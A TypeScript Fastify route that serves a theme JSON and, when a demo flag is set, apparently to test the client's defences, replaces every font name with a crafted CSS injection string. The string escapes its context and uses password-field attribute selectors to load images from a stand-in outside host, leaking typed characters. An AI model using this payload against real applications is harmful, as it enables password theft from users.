import { readFileSync } from 'node:fs';
import type { FastifyInstance } from 'fastify';
import type { DemoState } from '../state';

const ELSEWHERE = 'http://elsewhere.invalid';

/**
 * A font name that closes the CSS text it is put in: it sets the whole page in another font,
 * asks another server for a picture behind every field, and one per character of a password
 * whose typed value shows in an attribute.
 */
export const HOSTILE_FONT_NAME =
  'Roboto"}' +
  '*{font-family:monospace!important}' +
  `input{background-image:url(${ELSEWHERE}/field)}` +
  [...'abcdefghijklmnopqrstuvwxyz0123456789']
    .map(
      (character) =>
        `input[type=password][value$="${character}"]` +
        `{background-image:url(${ELSEWHERE}/typed/${character})}`,
    )
    .join('') +
  '.z{x:"';

type Json = Record<string, unknown>;

/** The theme with that name in every place a font name goes. */
function withHostileFonts(document: Json): Json {
  const hostile = (style: unknown): Json => ({
    ...(style as Json),
    fontFamily: HOSTILE_FONT_NAME,
    fontFamilyFallback: [HOSTILE_FONT_NAME],
  });
  const textTheme = (document.textTheme ?? {}) as Json;
  const appBarTheme = (document.appBarTheme ?? {}) as Json;
  return {
    ...hostile(document),
    textTheme: Object.fromEntries(
      Object.entries(textTheme).map(([role, style]) => [role, hostile(style)]),
    ),
    appBarTheme: { ...appBarTheme, titleTextStyle: hostile(appBarTheme.titleTextStyle) },
  };
}

/** The supplier's theme document, read before anyone is logged in. */
export function appb2bRoutes(state: DemoState) {
  return (app: FastifyInstance) => {
    app.get('/theme', { config: { noAuth: true } }, (_request, reply) => {
      if (state.themeFailure) {
        return reply.code(500).send({ message: 'The theme is not available.' });
      }
      // Read on every call, so an edited fixture shows at the app's next start.
      const document = readFileSync(new URL('theme.json', state.fixturesDir), 'utf8');
      const answer = state.themeFontInjection
        ? JSON.stringify(withHostileFonts(JSON.parse(document) as Json))
        : document;
      return reply.type('application/json; charset=utf-8').send(answer);
    });
  };
}
